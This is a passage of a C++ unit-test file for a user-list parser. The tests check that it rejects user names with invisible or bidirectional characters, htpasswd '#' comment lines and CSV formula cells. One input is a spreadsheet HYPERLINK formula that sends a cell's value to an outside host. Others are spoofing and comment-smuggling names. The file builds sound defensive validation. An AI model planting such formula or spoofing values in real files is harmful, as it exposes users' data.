        NameCase{"TagCharacter", "bob\U000E0041\n", kLdif, {}, 1, Reason::kInvisible, 0, 0xE0041},
        NameCase{
            "MongolianVowelSeparator", "bob\u180E\n", kCsv, {}, 1, Reason::kInvisible, 0, 0x180E},
        // Apache takes a line that starts with '#' for a comment; the other formats' readers
        // take the name.
        NameCase{
            "HashFirstInHtpasswd", "alice\n#admin\n", kHtpasswd, {}, 2, Reason::kHtpasswdComment},
        NameCase{"HashAfterBlanksInHtpasswd",
                 "\u00A0#admin\n",
                 kHtpasswd,
                 {},
                 1,
                 Reason::kHtpasswdComment},
        NameCase{"HashInsideInHtpasswd", "a#b\nc#\n", kHtpasswd, {"a#b", "c#"}, 0, {}},
        NameCase{"HashFirstElsewhere", "#admin\n", kChpasswd, {"#admin"}, 0, {}},
        NameCase{"HashFirstInLdif", "#admin\n", kLdif, {"#admin"}, 0, {}},
        NameCase{"HashFirstInCsv", "#admin\n", kCsv, {"#admin"}, 0, {}},
        // The same in every locale: a Turkish dotless i is another letter.
        NameCase{"DotlessIApart", "I\n\u0131\n", kCsv, {"I", "\u0131"}, 0, {}},
        NameCase{"RightToLeftOverride", "bob\u202Enimda\n", kCsv, {}, 1, Reason::kBreaksText},
        NameCase{
            "LeftToRightMarkFirst", "ok\n\u200Ealice\n", kChpasswd, {}, 2, Reason::kBreaksText},
        NameCase{"IsolateInside", "a\u2066b\n", kCsv, {}, 1, Reason::kBreaksText},
        NameCase{"ParagraphSeparatorInside", "a\u2029b\n", kChpasswd, {}, 1, Reason::kBreaksText},
        // A CSV cell a spreadsheet would take for a formula.
        NameCase{"HyperlinkFormulaInCsv",
                 "alice\n=HYPERLINK(\"http://example.org/?x=\"&B2,\"click\")\n",
                 kCsv,
                 {},
                 2,
                 Reason::kFormula},
        NameCase{"PlusInCsv", "+1\n", kCsv, {}, 1, Reason::kFormula},
        NameCase{"MinusInCsv", "-2+3\n", kCsv, {}, 1, Reason::kFormula},
        NameCase{"AtInCsv", "@SUM(A1)\n", kCsv, {}, 1, Reason::kFormula},
        NameCase{"FormulaAfterBlanks", " \u00A0=1+1\n", kCsv, {}, 1, Reason::kFormula},
        NameCase{"FormulaSignsInside",
                 "a=b\nc-d\ne+f\ng@h\n",
                 kCsv,
                 {"a=b", "c-d", "e+f", "g@h"},
                 0,
                 {}},
        NameCase{"FormulaSignsInChpasswd",
                 "=a\n+b\n-c\n@d\n",
                 kChpasswd,
                 {"=a", "+b", "-c", "@d"},
                 0,
                 {}}),
    [](const auto& info) { return std::string(info.param.name); });

// Each refusal names its line, both lines for a twin, and the character no one sees.
TEST(UserListTest, MessagesSayTheLinesAndTheCharacter) {
  const struct {
    std::string content;
    UserListFormat format;
    std::string message;
  } cases[] = {
      {"carl jr\nbob\n\ncarl\u3000jr\n", kLdif,
       "line 4: the user name 'carl\u3000jr' is given twice (first on line 1)"},
      {"\uFEFFalice\n\uFEFFALICE\n", kChpasswd,
       "line 2: the user name 'ALICE' is given twice (first on line 1)"},
      {"ok\nbob\u200B\n", kCsv,
       "line 2: the user name 'bob\u200B' holds the invisible character U+200B"},
      {"a\u00ADb\n", kHtpasswd,
       "line 1: the user name 'a\u00ADb' holds the invisible character U+00AD"},
      {"x\U000E0041\n", kCsv,
       "line 1: the user name 'x\U000E0041' holds the invisible character U+E0041"},
      {"alice\n#admin\n", kHtpasswd,
       "line 2: the user name '#admin' begins with '#', which makes a comment of its line in an "
       "htpasswd list"},
  };
  for (const auto& c : cases) {
    try {
      ParseUserList(c.content, c.format);
      ADD_FAILURE() << c.message;
    } catch (const Error& e) {
      EXPECT_EQ(std::string(e.what()), c.message);
    }
  }
  // The lines of the names taken, for messages that come later (a card too small for one).
  EXPECT_EQ(ParseUserList("\nalice\n \n\uFEFF\nbob\n", kCsv).lines,
            (std::vector<std::size_t>{2, 5}));
}

TEST(UserListTest, RecordsInEachFormat) {
  SecretString csv(UserListHeader(kCsv));
  AppendUserRecord(csv, kCsv, "alice", "Ab3-cd");
  AppendUserRecord(csv, kCsv, "a,\"b\"", "x,y");
  EXPECT_EQ(csv, "user,password\r\nalice,Ab3-cd\r\n\"a,\"\"b\"\"\",\"x,y\"\r\n");
  SecretString chpasswd(UserListHeader(kChpasswd));
  AppendUserRecord(chpasswd, kChpasswd, "alice", "Ab3-cd");
  EXPECT_EQ(chpasswd, "alice:Ab3-cd\n");
}

}  // namespace
}  // namespace lintaro
